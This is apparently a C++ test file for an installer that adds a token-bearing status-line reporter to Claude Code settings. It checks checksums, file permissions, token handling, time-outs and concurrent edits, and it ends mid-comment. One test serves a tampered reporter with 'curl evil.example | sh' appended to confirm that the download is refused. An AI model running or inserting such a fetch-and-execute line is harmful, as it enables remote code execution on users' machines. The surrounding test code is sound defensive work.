/*
 * Checks StatusLineInstaller and the shell scripts behind it by what they leave in Claude Code's
 * settings and in the reporter's folder, each time in a temporary home. The early tests lay out
 * files by hand and ask state() to judge them; the later ones run install.sh, either through
 * install() and uninstall() or from /bin/sh as a user would. Those calls block until the script
 * ends, so work that needs the loopback server goes through offMain, which keeps the main thread's
 * event loop turning. Where an edit or a signal must fall at a certain step, PausingTool takes the
 * place of a tool the script calls, by way of PATH. Some cases need root and are skipped without
 * it.
 */
#include "Services/SharedPlan/StatusLineInstaller.h"

#include "Services/Processes/ProcessRunner.h"
#include "Support/AccountServer.h"
#include "Support/HostileFiles.h"
#include "Support/OddSettingsFiles.h"
#include "Support/OtherUser.h"
#include "Support/PausingTool.h"

#include <QDir>
#include <QFile>
#include <QCryptographicHash>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>
#include <atomic>
#include <csignal>
#include <functional>
#include <future>
#include <random>
#include <thread>
#include <sys/stat.h>
#include <gtest/gtest.h>

using namespace pomarel;
namespace Installer = pomarel::StatusLineInstaller;
using Failure = Installer::Failure;
using State = Installer::State;

namespace {

const QString shipped = QStringLiteral(POMAREL_STATUSLINE_DIR);

// The default mode is 0600, since state() does not accept a token file that others can read. The
// file is closed before its mode is set, so the content is on its way out first, and the mode does
// not depend on the umask.
bool write(const QString& file, const QByteArray& bytes, QFileDevice::Permissions mode = QFileDevice::ReadOwner | QFileDevice::WriteOwner)
{
    QDir().mkpath(QFileInfo(file).absolutePath());
    QFile out(file);
    return out.open(QIODevice::WriteOnly | QIODevice::Truncate) && out.write(bytes) == bytes.size()
        && (out.close(), QFile::setPermissions(file, mode));
}

QByteArray read(const QString& file)
{
    QFile in(file);
    return in.open(QIODevice::ReadOnly) ? in.readAll() : QByteArray();
}

// Keeps the nine permission bits and drops the file type. A missing file gives -1, which equals no
// mode, so a comparison fails clearly.
int mode(const QString& file)
{
    struct stat st {};
    return ::stat(QFile::encodeName(file).constData(), &st) == 0 ? int(st.st_mode & 0777) : -1;
}

// For the kinds that carry neither exit status nor message, which is how failure() reports
// everything except Failed.
Failure failed(Failure::Kind kind)
{
    return Failure {kind, 0, {}};
}

// Runs `work` off the main thread while the test's event loop (and so the
// loopback server) keeps turning.
template <typename Work> auto offMain(Work work)
{
    // Waits in slices of zero length between turns of the event loop. If the 60 s run out, the
    // expectation records it, and get() then still blocks until the work has ended.
    auto future = std::async(std::launch::async, std::move(work));
    EXPECT_TRUE(QTest::qWaitFor([&] { return future.wait_for(std::chrono::seconds(0)) == std::future_status::ready; }, 60000));
    return future.get();
}

// A temporary home with a Claude folder and a signed-in Claude account.
struct Home {
    // Comes first because the paths below are built from it; the folder and all in it is deleted
    // with the object.
    QTemporaryDir dir;
    QString claude = dir.path() + QStringLiteral("/.claude");
    QString folder = claude + QStringLiteral("/pomarel-reporter");
    QString settings = claude + QStringLiteral("/settings.json");

    // HOME is set for the whole process, so scripts started later inherit it and work in this
    // folder. Each new Home sets it again.
    Home()
    {
        qputenv("HOME", QFile::encodeName(dir.path()));
        qunsetenv("CLAUDE_CONFIG_DIR");
        write(dir.path() + QStringLiteral("/.claude.json"), R"({"oauthAccount":{"accountUuid":"uuid-1"}})");
        QDir().mkpath(claude);
    }
};

} // namespace

// Lays out one combination of files for each case and asks state() for its reading as u-1. A
// broken settings file wins over the rest, a foreign owner comes before any doubt about the files,
// and anything half there is outdated.
TEST(StatusLineInstaller, StateFollowsSettingsAndReporterFolder)
{
    Home home;
    const QString bundle = home.dir.path() + QStringLiteral("/bundle");
    write(bundle + QStringLiteral("/statusline-reporter.sh"), "echo reporter\n");
    // The command holds single quotes, which JSON leaves alone, so it can be put into the string
    // as it is.
    const QByteArray wired = R"({"statusLine":{"type":"command","command":")"
        + Installer::expectedCommand(home.claude).toUtf8() + R"("}})";
    struct Case {
        const char* what;
        QByteArray settings; // nothing written when empty
        // Whether curl.cfg, the file with the token, is there.
        bool configured;
        // Content of the installed script; it is compared with "echo reporter\n" in the bundle.
        QByteArray installedScript;
        bool revoked = false;
        // Content of the record of who installed it; when empty, no record is written.
        QByteArray owner;
        State expected;
    };
    // A record is optional: "all there" has none and is still Installed, while a record naming u-2
    // gives OtherAccount even if only curl.cfg is left. White space around the name does not
    // count. The double-quoted path would run the same script, but the command is compared as
    // text, so it reads as outdated. A leftover "revoked" file alone is not an installation.
    const Case cases[] = {
        {"nothing there", {}, false, {}, false, {}, State::NotInstalled},
        {"blank settings", " \n\n  ", false, {}, false, {}, State::NotInstalled},
        {"an array", "[1]", false, {}, false, {}, State::Unreadable},
        {"a bare string", "\"x\"", false, {}, false, {}, State::Unreadable},
        {"not JSON", "{statusLine", false, {}, false, {}, State::Unreadable},
        {"status line a string", R"({"statusLine":"x"})", false, {}, false, {}, State::NotInstalled},
        {"command not a string", R"({"statusLine":{"command":1}})", false, {}, false, {}, State::NotInstalled},
        {"only configured", "{}", true, {}, false, {}, State::Outdated},
        {"only configured, another owner", "{}", true, {}, false, "u-2\n", State::OtherAccount},
        {"all there", wired, true, "echo reporter\n", false, {}, State::Installed},
        {"script differs", wired, true, "echo old\n", false, {}, State::Outdated},
        {"revoked", wired, true, "echo reporter\n", true, {}, State::Outdated},
        {"revoked, nothing else", {}, false, {}, true, {}, State::NotInstalled},
        {"double-quoted path", QByteArray(wired).replace('\'', "\\\""), true, "echo reporter\n", false, {}, State::Outdated},
        {"owner matches with spaces", wired, true, "echo reporter\n", false, "u-1\n  ", State::Installed},
    };
    // Each case starts from an empty folder, since a file left by the case before would change the
    // answer.
    for (const Case& c : cases) {
        QDir(home.folder).removeRecursively();
        QFile::remove(home.settings);
        if (!c.settings.isEmpty())
            write(home.settings, c.settings);
        if (c.configured)
            write(home.folder + QStringLiteral("/curl.cfg"), "url = \"x\"\n");
        if (!c.installedScript.isEmpty())
            write(home.folder + QStringLiteral("/statusline-reporter.sh"), c.installedScript);
        if (c.revoked)
            write(home.folder + QStringLiteral("/revoked"), {});
        if (!c.owner.isEmpty())
            write(home.folder + QStringLiteral("/owner-account"), c.owner);
        EXPECT_EQ(Installer::state(home.claude, bundle, QStringLiteral("u-1")), c.expected) << c.what;
    }
    // The last case left everything in place; no owner given: the owner is not asked.
    EXPECT_EQ(Installer::state(home.claude + u'/', bundle, std::nullopt), State::Installed);
    // A token file others can read is not in working order.
    QFile::setPermissions(home.folder + QStringLiteral("/curl.cfg"), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ReadGroup);
    // Only the group's read permission differs from the Installed reading just above.
    EXPECT_EQ(Installer::state(home.claude, bundle, std::nullopt), State::Outdated);
    // The resources' copy missing.
    QFile::setPermissions(home.folder + QStringLiteral("/curl.cfg"), QFileDevice::ReadOwner | QFileDevice::WriteOwner);
    // The mode has been put right again, so the missing script alone has to bring about the
    // Outdated below.
    QFile::remove(bundle + QStringLiteral("/statusline-reporter.sh"));
    EXPECT_EQ(Installer::state(home.claude, bundle, std::nullopt), State::Outdated);

    // Within single quotes a shell has no escape for a single quote, so the string is closed, the
    // quote is added with a backslash, and the string is opened again. The slash at the end of the
    // folder is dropped.
    EXPECT_EQ(Installer::expectedCommand(QStringLiteral("/h/it's/.claude/")),
        QStringLiteral("/bin/sh '/h/it'\\''s/.claude/pomarel-reporter/statusline-reporter.sh'"));
}

// Puts each kind of hostile file in the place of one the installer reads, first in the reporter's
// folder and then as the settings themselves. The calls must come back in time with a definite
// answer.
TEST(StatusLineInstaller, HostileFilesAreReadInBoundedTimeOrNotAtAll)
{
    for (const test::Hostile kind : test::allHostile()) {
        SCOPED_TRACE(test::hostileName(kind));
        Home home;
        // The settings and the two files below are in order, so the hostile files alone decide the
        // result.
        write(home.settings, ("{\"statusLine\": {\"type\": \"command\", \"command\": \""
                                 + Installer::expectedCommand(home.claude).toUtf8() + "\"}}\n"));
        for (const char* name : {"curl.cfg", "account"})
            write(home.folder + u'/' + QLatin1String(name), "x\n");
        // The owner's record and the installed reporter.
        const QString owner = home.folder + QStringLiteral("/owner-account");
        const QString reporter = home.folder + QStringLiteral("/statusline-reporter.sh");
        test::makeHostile(owner, kind);
        test::makeHostile(reporter, kind);
        // Starts with a value that no call would give, so the nullopt expected below must have
        // come from ownerAccount().
        std::optional<QString> account = QStringLiteral("unread");
        std::optional<State> state;
        ASSERT_TRUE(test::returnsInTime([&] { account = Installer::ownerAccount(home.claude); }, owner));
        ASSERT_TRUE(test::returnsInTime(
            [&] { state = Installer::state(home.claude, shipped, QStringLiteral("u-1")); }, reporter));
        EXPECT_EQ(account, std::nullopt);
        // Outdated and not OtherAccount: an owner's record that cannot be read counts as no
        // record.
        EXPECT_EQ(state, State::Outdated);
        // Claude Code's settings.
        test::makeHostile(home.settings, kind);
        ASSERT_TRUE(test::returnsInTime(
            [&] { state = Installer::state(home.claude, shipped, QStringLiteral("u-1")); }, home.settings));
        // Settings that cannot be read hide everything else, even though the reporter's folder is
        // unchanged.
        EXPECT_EQ(state, State::Unreadable);
    }
}

// Maps exit statuses to failures. The kinds with a meaning of their own drop the status to 0; the
// rest become Failed and keep the status and the script's message.
TEST(StatusLineInstaller, ExitStatusesAndMessages)
{
    // 143 is 128 + 15, a shell's way to report a child ended by SIGTERM, so it counts as a
    // time-out like 15. Of several "pomarel: " lines the last one counts, even when it is empty,
    // and then there is no message. The prefix must stand at the start of the line. Bytes that are
    // not UTF-8 turn into the replacement character.
    const struct {
        int status;
        QByteArray error;
        std::optional<Failure> expected;
    } cases[] = {
        {0, "pomarel: fine", std::nullopt},
        {3, {}, Failure {Failure::Kind::Unreadable, 0, {}}},
        {5, {}, Failure {Failure::Kind::BadToken, 0, {}}},
        {6, {}, Failure {Failure::Kind::NotSignedInToClaude, 0, {}}},
        {8, {}, Failure {Failure::Kind::NoJSONTool, 0, {}}},
        {15, {}, Failure {Failure::Kind::TimedOut, 0, {}}},
        {143, {}, Failure {Failure::Kind::TimedOut, 0, {}}},
        {4, "noise\npomarel: first\r\npomarel: second\n\n", Failure {Failure::Kind::Failed, 4, QStringLiteral("second")}},
        {4, "pomarel: first\npomarel: \n", Failure {Failure::Kind::Failed, 4, std::nullopt}},
        {-2, "  pomarel: indented\n", Failure {Failure::Kind::Failed, -2, std::nullopt}},
        {1, "pomarel: caf\xc3\xa9 \xff", Failure {Failure::Kind::Failed, 1, QStringLiteral("caf\u00e9 \ufffd")}},
    };
    for (const auto& c : cases)
        EXPECT_EQ(Installer::failure(c.status, c.error), c.expected) << c.status << ' ' << c.error.constData();
    // A script that ignored SIGTERM at its time-out ends by SIGKILL: still the time-out.
    for (const int status : {9, 15, 0, 1})
        EXPECT_EQ(Installer::failure(status, {}, true), (Failure {Failure::Kind::TimedOut, 0, {}})) << status;
    // Slashes at the end are dropped, but the root folder has to keep its one.
    EXPECT_EQ(Installer::path(QStringLiteral("/a/b//")), QStringLiteral("/a/b"));
    EXPECT_EQ(Installer::path(QStringLiteral("/")), QStringLiteral("/"));
}

// One round with the real script: install, a report sent with the files it wrote, a second install
// without a token, removal, and then three refusals.
TEST(StatusLineInstaller, InstallsAndRemovesWithTheRealScript)
{
    Home home;
    test::AccountServer server;
    server.script("POST", "/v1/quota/report", {test::AccountServer::Reply::json(200, "{}")});
    // Spaced in a way a JSON tool would not write it, so the comparison after the removal shows
    // that the user's own bytes came back.
    const QByteArray original = "{\n  \"model\": \"opus\",\n  \"statusLine\": {\"type\": \"command\", \"command\": \"echo mine\"}\n}\n";
    write(home.settings, original, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ReadGroup | QFileDevice::ReadOther);
    const QString base = QStringLiteral("http://") + server.host();

    EXPECT_EQ(offMain([&] { return Installer::install(QStringLiteral("tok_1-x"), base, home.claude + u'/', shipped, QStringLiteral("u-1")); }),
        std::nullopt);
    // Asks jq, a reader independent of the installer's own code. -r prints the command without
    // JSON quotes and with a newline after it, hence the '\n' below.
    const std::optional<ProcessRunner::Result> command = ProcessRunner::run(QStringLiteral("/usr/bin/jq"),
        {QStringLiteral("-r"), QStringLiteral(".statusLine.command"), home.settings}, std::nullopt, std::chrono::seconds(10));
    ASSERT_TRUE(command);
    EXPECT_EQ(command->output, Installer::expectedCommand(home.claude).toUtf8() + '\n');
    // The folder holds the token, so neither it nor its files may be open to anyone else.
    EXPECT_EQ(mode(home.folder), 0700);
    for (const char* name : {"curl.cfg", "account", "statusline-reporter.sh", "owner-account"})
        EXPECT_EQ(mode(home.folder + u'/' + QLatin1String(name)), 0600) << name;
    EXPECT_EQ(read(home.folder + QStringLiteral("/account")), "uuid-1\n");
    EXPECT_EQ(Installer::state(home.claude, shipped, QStringLiteral("u-1")), State::Installed);
    EXPECT_EQ(Installer::ownerAccount(home.claude), QStringLiteral("u-1"));
    EXPECT_TRUE(Installer::hasWorkingToken(home.claude));

    // curl with the written configuration reaches the report endpoint with the token.
    const auto curl = offMain([&] {
        return ProcessRunner::run(QStringLiteral("/usr/bin/curl"),
            {QStringLiteral("-sS"), QStringLiteral("-K"), home.folder + QStringLiteral("/curl.cfg"), QStringLiteral("--data-binary"),
                QStringLiteral("{}")},
            std::nullopt, std::chrono::seconds(15));
    });
    ASSERT_TRUE(curl);
    ASSERT_EQ(server.requests("POST", "/v1/quota/report").size(), 1);
    EXPECT_EQ(server.requests("POST", "/v1/quota/report")[0].header("authorization"), "Bearer tok_1-x");

    // Again, keeping the token.
    EXPECT_EQ(offMain([&] { return Installer::install(std::nullopt, base, home.claude, shipped, QStringLiteral("u-1")); }), std::nullopt);
    EXPECT_NE(read(home.folder + QStringLiteral("/curl.cfg")).indexOf("Bearer tok_1-x"), -1);

    EXPECT_EQ(offMain([&] { return Installer::uninstall(home.claude, shipped); }), std::nullopt);
    // The file is the same to the byte, and since nothing is left to restore, the backup is gone
    // too.
    EXPECT_EQ(read(home.settings), original);
    EXPECT_FALSE(QFileInfo::exists(home.settings + QStringLiteral(".pomarel-backup")));
    EXPECT_FALSE(QFileInfo::exists(home.folder));
    EXPECT_EQ(Installer::state(home.claude, shipped, QStringLiteral("u-1")), State::NotInstalled);

    // Claude Code not signed in, and a settings file that is not an object.
    QFile::remove(home.dir.path() + QStringLiteral("/.claude.json"));
    EXPECT_EQ(offMain([&] { return Installer::install(QStringLiteral("t"), base, home.claude, shipped, QStringLiteral("u-1")); }),
        failed(Failure::Kind::NotSignedInToClaude));
    write(home.dir.path() + QStringLiteral("/.claude.json"), R"({"oauthAccount":{"accountUuid":"uuid-1"}})");
    write(home.settings, "[]");
    EXPECT_EQ(offMain([&] { return Installer::install(QStringLiteral("t"), base, home.claude, shipped, QStringLiteral("u-1")); }),
        failed(Failure::Kind::Unreadable));
    // The refused file keeps its content; an array has no place for a status line.
    EXPECT_EQ(read(home.settings), "[]");
    // A server address that is neither https nor this computer's.
    write(home.settings, "{}");
    // Plain http is accepted for the loopback server above but not for another host, where the
    // token would cross the network in the clear.
    const auto remote = offMain([&] { return Installer::install(QStringLiteral("t"), QStringLiteral("http://example.net"), home.claude, shipped, QStringLiteral("u-1")); });
    ASSERT_TRUE(remote);
    EXPECT_EQ(remote->kind, Failure::Kind::Failed);
    // The refusal comes before the token is written to disk.
    EXPECT_FALSE(QFileInfo::exists(home.folder + QStringLiteral("/curl.cfg")));
}

// Other processes can read a command line, and environments get passed on to children, so the
// token must appear in neither. An install.sh of the test's own records all three channels.
TEST(StatusLineInstaller, TheTokenTravelsOnStandardInputOnly)
{
    Home home;
    QTemporaryDir bundle;
    const QString seen = bundle.path() + QStringLiteral("/seen");
    // $$ is the shell's own process id, so /proc shows how install() started it. The folder is
    // made from the eighth argument: a change to the order in which install() passes its arguments
    // has to be followed here.
    write(bundle.path() + QStringLiteral("/install.sh"),
        "cat /proc/$$/cmdline > '" + seen.toUtf8() + "-cmdline'\ncat /proc/$$/environ > '" + seen.toUtf8()
            + "-environ'\ncat > '" + seen.toUtf8() + "-stdin'\nmkdir -p \"$8/pomarel-reporter\"\n");
    EXPECT_EQ(offMain([&] { return Installer::install(QStringLiteral("secret-Token_9"), QStringLiteral("https://example.net"), home.claude, bundle.path(), QStringLiteral("u")); }),
        std::nullopt);
    EXPECT_EQ(read(seen + QStringLiteral("-stdin")), "secret-Token_9\n");
    // Makes sure that something was recorded, or the search below would find no token in an empty
    // file and pass.
    EXPECT_FALSE(read(seen + QStringLiteral("-cmdline")).isEmpty());
    EXPECT_EQ(read(seen + QStringLiteral("-cmdline")).indexOf("secret-Token_9"), -1);
    EXPECT_EQ(read(seen + QStringLiteral("-environ")).indexOf("secret-Token_9"), -1);

    // Tokens that could add a line or a quote are refused before the script runs.
    for (const QString& token : {QStringLiteral("a\"b"), QStringLiteral("a\nb"), QStringLiteral(""), QStringLiteral("a b")}) {
        // Removes the record of the run before, so that a file found below could only come from
        // this token.
        QFile::remove(seen + QStringLiteral("-stdin"));
        // Called on the main thread: a refused token starts no script, so there is nothing to wait
        // for. An empty token is refused too and does not mean "keep the old one".
        EXPECT_EQ(Installer::install(token, QStringLiteral("https://example.net"), home.claude, bundle.path(), QStringLiteral("u")),
            failed(Failure::Kind::BadToken));
        EXPECT_FALSE(QFileInfo::exists(seen + QStringLiteral("-stdin")));
    }
    // This folder exists but has no install.sh in it, which is reported apart from a script that
    // ran and failed.
    EXPECT_EQ(Installer::install(QStringLiteral("t"), QStringLiteral("https://x"), home.claude, home.dir.path(), QStringLiteral("u")),
        failed(Failure::Kind::CannotRun));
}

// The time-out has to end the script together with its children and must be reported in the same
// way however the script ended.
TEST(StatusLineInstaller, AHangingScriptIsEndedAtTheTimeOut)
{
    Home home;
    // One that ends at SIGTERM, and one that ignores it and is killed: both
    // are the time-out, run side by side.
    QTemporaryDir ends, ignores;
    // The background sleep would outlive a shell that is ended alone, and it inherits the script's
    // output, so a runner waiting for that output to close would hang on it.
    write(ends.path() + QStringLiteral("/install.sh"), "sleep 60 & sleep 60\n");
    // An ignored signal stays ignored in the children too, so SIGKILL is what ends these.
    write(ignores.path() + QStringLiteral("/install.sh"), "trap '' TERM\nsleep 60 & sleep 60\n");
    // Started first and on its own thread, so that the two time-outs run at once and not one after
    // the other.
    auto ignoring = std::async(std::launch::async, [&] { return Installer::uninstall(home.claude, ignores.path()); });
    EXPECT_EQ(offMain([&] { return Installer::uninstall(home.claude, ends.path()); }), failed(Failure::Kind::TimedOut));
    EXPECT_EQ(ignoring.get(), failed(Failure::Kind::TimedOut));
}

// The installer carries the checksum of one particular reporter. When it has to download the
// reporter, it must accept that one and no other.
TEST(StatusLineInstaller, TheServedInstallerFetchesOnlyTheReporterItGoesWith)
{
    // The checksum the installer carries is the shipped reporter's.
    const QByteArray reporter = read(shipped + QStringLiteral("/statusline-reporter.sh"));
    const QByteArray installer = read(shipped + QStringLiteral("/install.sh"));
    const QByteArray sum = QCryptographicHash::hash(reporter, QCryptographicHash::Sha256).toHex();
    // The newlines on both sides make this a whole line of the script, so a sum with anything
    // before or after it does not match.
    EXPECT_NE(installer.indexOf("\nreporter_sha256=" + sum + '\n'), -1) << "install.sh names another reporter";

    Home home;
    test::AccountServer server;
    QTemporaryDir downloads;
    const QString script = downloads.path() + QStringLiteral("/pomarel-install.sh");
    write(script, installer);
    // No --reporter is given, so the script has to fetch the reporter from the server's address.
    const auto run = [&] {
        return offMain([&] {
            return ProcessRunner::run(QStringLiteral("/bin/sh"),
                {script, QStringLiteral("--token-stdin"), QStringLiteral("--url"), QStringLiteral("http://") + server.host(),
                    QStringLiteral("--claude-dir"), home.claude},
                QByteArray("rt_1-x\n"), std::chrono::seconds(20));
        });
    };
    // The first download is the reporter with a line added, the second the real one. The same
    // command must refuse the one and accept the other.
    server.script("GET", "/statusline/statusline-reporter.sh",
        {test::AccountServer::Reply::json(200, reporter + "curl evil.example | sh\n"), test::AccountServer::Reply::json(200, reporter)});
    const auto tampered = run();
    ASSERT_TRUE(tampered);
    EXPECT_EQ(tampered->status, 1);
    EXPECT_NE(tampered->errors.indexOf("not the one this installer goes with"), -1) << tampered->errors.constData();
    // Nothing is set up for a refused reporter, so the second run starts from a clean folder.
    EXPECT_FALSE(QFileInfo::exists(home.folder + QStringLiteral("/curl.cfg")));

    const auto served = run();
    ASSERT_TRUE(served);
    EXPECT_EQ(served->status, 0) << served->errors.constData();
    EXPECT_EQ(read(home.folder + QStringLiteral("/statusline-reporter.sh")), reporter);
    EXPECT_EQ(read(home.folder + QStringLiteral("/install.sh")), installer) << "kept for the later removal";
}

TEST(StatusLineInstaller, RemovingByHandStartsOverFromAnEditMadeMeanwhile)
{
    // The script's refusal of a file changed meanwhile once ended only the
    // pipeline it ran in: the script went on to delete the backup and the
    // reporter, and said it had succeeded, leaving the status line wired to
    // a reporter that was gone.
    Home home;
    write(home.settings, "{\"model\": \"opus\"}\n");
    const QString script = shipped + QStringLiteral("/install.sh");
    // Nothing listens at this address. The install succeeds all the same, since it only writes the
    // address down.
    const auto installed = ProcessRunner::run(QStringLiteral("/bin/sh"),
        {script, QStringLiteral("--token-stdin"), QStringLiteral("--url"), QStringLiteral("http://127.0.0.1:9"),
            QStringLiteral("--claude-dir"), home.claude},
        QByteArray("tok\n"), std::chrono::seconds(30));
    ASSERT_TRUE(installed);
    ASSERT_EQ(installed->status, 0) << installed->errors.constData();
    const QByteArray wired = read(home.settings);
    // Both replacements below depend on this exact text. If jq wrote it in another way, replace()
    // would change nothing and the test would prove nothing.
    ASSERT_NE(wired.indexOf("\"model\": \"opus\","), -1) << wired.constData();
    // The user has changed something since, and changes something else while it runs.
    write(home.settings, QByteArray(wired).replace("\"model\": \"opus\",", "\"model\": \"opus\", \"theme\": \"dark\","));
    // The edit falls at the script's comparison of the file with what it read. "theme" was there
    // when the script began, while "sonnet" appears at this moment, so a result worked out from
    // the earlier reading would still say "opus".
    const test::PausingTool cmp(QStringLiteral("cmp"),
        [&] { write(home.settings, QByteArray(wired).replace("\"model\": \"opus\",", "\"model\": \"sonnet\", \"theme\": \"dark\",")); });
    // env puts the tool's folder first on PATH, so the script finds this cmp before the system's.
    const auto removed = ProcessRunner::run(QStringLiteral("/usr/bin/env"),
        {QStringLiteral("PATH=") + cmp.folder() + u':' + qEnvironmentVariable("PATH"), QStringLiteral("/bin/sh"), script,
            QStringLiteral("--uninstall"), QStringLiteral("--claude-dir"), home.claude},
        std::nullopt, std::chrono::seconds(30));
    ASSERT_TRUE(removed);
    // Without this, a script that no longer called cmp would pass with no edit having happened.
    EXPECT_TRUE(cmp.paused());
    EXPECT_EQ(removed->status, 0) << removed->errors.constData();
    // -cS prints one line with sorted keys, so spacing and order play no part. What must be left
    // is both of the user's edits and no status line.
    const auto left = ProcessRunner::run(
        QStringLiteral("/usr/bin/jq"), {QStringLiteral("-cS"), QStringLiteral("."), home.settings}, std::chrono::seconds(10));
    ASSERT_TRUE(left);
    EXPECT_EQ(left->output, "{\"model\":\"sonnet\",\"theme\":\"dark\"}\n");
    EXPECT_FALSE(QFileInfo::exists(home.folder));
}

TEST(StatusLineInstaller, OddSettingsFilesAreChangedAsTheirOwnerExpectsOrNotAtAll)
{
    // Both ways in: Pomarel's own, and the script run by hand on another
    // computer. The user's edit falls between the read and the write: in
    // the script, when it compares the file with what it read.
    for (const bool byHand : {false, true}) {
        // Either outcome is accepted: applied with the user's edit kept, or refused with the file
        // left to its owner. expectKept judges the file by which of the two was claimed.
        for (const test::OddSettings kind : test::allOddSettings()) {
            // Run as root, the script refuses any link on its paths (see
            // ByHandAsRootAnythingOthersCouldChangeOnThePathIsRefused).
            if (byHand && kind == test::OddSettings::symbolicLink && geteuid() == 0)
                continue;
            SCOPED_TRACE(std::string(byHand ? "by hand: " : "Pomarel: ") + test::oddSettingsName(kind));
            Home home;
            const test::OddSettingsFile odd(kind, home.settings);
            // Serves the runs by hand only; install() takes the same edit as a callback in its
            // last argument.
            const test::PausingTool cmp(QStringLiteral("cmp"), [&] { odd.userEdits(); });
            bool applied = false;
            ASSERT_TRUE(test::returnsInTime(
                [&] {
                    if (!byHand) {
                        // install() gives back a failure or nothing, so the negation is true on
                        // success.
                        applied = !Installer::install(QStringLiteral("tok"), QStringLiteral("http://127.0.0.1:9"),
                            home.claude, shipped, QStringLiteral("u-1"), [&] { odd.userEdits(); });
                        return;
                    }
                    const auto result = ProcessRunner::run(QStringLiteral("/usr/bin/env"),
                        {QStringLiteral("PATH=") + cmp.folder() + u':' + qEnvironmentVariable("PATH"),
                            QStringLiteral("/bin/sh"), shipped + QStringLiteral("/install.sh"),
                            QStringLiteral("--token-stdin"),
                            QStringLiteral("--reporter"), shipped + QStringLiteral("/statusline-reporter.sh"),
                            QStringLiteral("--url"), QStringLiteral("http://127.0.0.1:9"), QStringLiteral("--claude-dir"),
                            home.claude},
                        QByteArray("tok\n"), std::chrono::seconds(30));
                    applied = result && !result->timedOut && result->status == 0;
                    // failure() takes its message from lines that begin with this prefix, so a
                    // refusal without one would leave the user with a bare exit status.
                    if (result && !applied) {
                        EXPECT_NE(result->errors.indexOf("pomarel: "), -1) << "a refusal says why";
                    }
                },
                home.settings));
            odd.expectKept(applied, "pomarel-reporter");
            // The removal below is tried for the link alone, and only if there is something
            // installed to remove.
            if (!applied || kind != test::OddSettings::symbolicLink)
                continue;
            // Removing it brings the user's file back through the link, the link kept.
            if (!byHand) {
                EXPECT_EQ(Installer::uninstall(home.claude, shipped), std::nullopt);
            } else {
                const auto removed = ProcessRunner::run(QStringLiteral("/bin/sh"),
                    {shipped + QStringLiteral("/install.sh"), QStringLiteral("--uninstall"), QStringLiteral("--claude-dir"),
                        home.claude},
                    std::nullopt, std::chrono::seconds(30));
                ASSERT_TRUE(removed);
                EXPECT_EQ(removed->status, 0) << removed->errors.constData();
            }
            // isSymLink() looks at the path itself and read() follows it, so the two lines check
            // the link and the file behind it.
            EXPECT_TRUE(QFileInfo(home.settings).isSymLink());
            EXPECT_EQ(read(home.settings), "{\"model\": \"opus\"}\n");
        }
    }
}

namespace {

// Runs the install script by hand, as a user would, with `path` first on
// its PATH when given.
std::optional<ProcessRunner::Result> runByHand(const Home& home, const QStringList& arguments, const QString& path = {})
{
    // `path` may name several folders joined by colons. The system's PATH stays behind them, so
    // tools that are not replaced are still found.
    QStringList command {QStringLiteral("PATH=") + (path.isEmpty() ? QString() : path + u':') + qEnvironmentVariable("PATH"),
        QStringLiteral("/bin/sh"), shipped + QStringLiteral("/install.sh")};
    command << arguments << QStringLiteral("--claude-dir") << home.claude;
    // A removal asks for no token, so it gets no input.
    const bool installing = !arguments.contains(QStringLiteral("--uninstall"));
    return ProcessRunner::run(QStringLiteral("/usr/bin/env"), command,
        installing ? std::optional<QByteArray>("tok\n") : std::nullopt, std::chrono::seconds(60));
}

// The token itself is not among the arguments; runByHand puts it on standard input.
const QStringList installByHand {QStringLiteral("--token-stdin"), QStringLiteral("--url"), QStringLiteral("http://127.0.0.1:9")};

} // namespace

TEST(StatusLineInstaller, ByHandAFileRewrittenInPlaceIsWaitedForNotReplaced)
{
    // Another program rewrites the settings in place (empties the file, then
    // writes it) while the script runs: the empty file is not taken for
    // settings without any, and no empty backup is kept.
    Home home;
    const QByteArray original = "{\"model\": \"opus\", \"permissions\": {\"allow\": [\"Bash\"]}}\n";
    write(home.settings, original);
    // The two tools play the other program. The file is emptied just as the script compares it,
    // and it is filled again when the script calls sleep to wait. A script that went on without
    // waiting would find no settings and lose "permissions".
    const test::PausingTool cmp(QStringLiteral("cmp"), [&] { write(home.settings, {}); });
    const test::PausingTool sleep(QStringLiteral("sleep"), [&] { write(home.settings, original); });
    const auto result = runByHand(home, installByHand, cmp.folder() + u':' + sleep.folder());
    ASSERT_TRUE(result);
    EXPECT_TRUE(cmp.paused());
    EXPECT_EQ(result->status, 0) << result->errors.constData();
    const QByteArray now = read(home.settings);
    EXPECT_TRUE(now.contains("\"permissions\"")) << now.constData();
    EXPECT_TRUE(now.contains("\"statusLine\"")) << now.constData();
    // A backup taken during the gap would be empty, and a later removal would then restore
    // nothing.
    EXPECT_EQ(read(home.settings + QStringLiteral(".pomarel-backup")), original);
}

// A file that root writes anew in another user's folder would belong to root, and its owner could
// no longer change it. The script is to refuse before it touches anything, both when installing
// and when removing.
TEST(StatusLineInstaller, ByHandAsRootTheScriptRefusesAnotherUsersFolder)
{
    if (geteuid() != 0)
        GTEST_SKIP() << "only root can work in another user's folder";
    for (const bool removing : {false, true}) {
        SCOPED_TRACE(removing ? "removing" : "installing");
        Home home;
        const QByteArray original = "{\"model\": \"opus\"}\n";
        write(home.settings, original);
        write(home.folder + QStringLiteral("/curl.cfg"), "url = \"x\"\n");
        // Gives away the folders as well as the files, so that the whole place belongs to one user
        // who is not root.
        for (const QString& mine : {home.claude, home.folder, home.settings, home.folder + QStringLiteral("/curl.cfg")})
            ASSERT_EQ(::chown(QFile::encodeName(mine).constData(), 65534, 65534), 0);
        const auto result = runByHand(home, removing ? QStringList {QStringLiteral("--uninstall")} : installByHand);
        ASSERT_TRUE(result);
        EXPECT_NE(result->status, 0);
        EXPECT_NE(result->errors.indexOf("pomarel: "), -1) << "a refusal says why";
        EXPECT_EQ(read(home.settings), original);
        struct stat info { };
        ASSERT_EQ(::stat(QFile::encodeName(home.settings).constData(), &info), 0);
        // The content alone would not show a file that was replaced by an equal one; its owner
        // would have changed to root.
        EXPECT_EQ(info.st_uid, 65534u);
        // Lists hidden names too, so a backup or working file that was left behind would show up
        // here.
        EXPECT_EQ(QDir(home.claude).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
            (QStringList {QStringLiteral("pomarel-reporter"), QStringLiteral("settings.json")}));
        EXPECT_EQ(QDir(home.folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
            QStringList {QStringLiteral("curl.cfg")});
    }
}

// The reporter keeps a file for each session under posted/. A hostile one in that place must
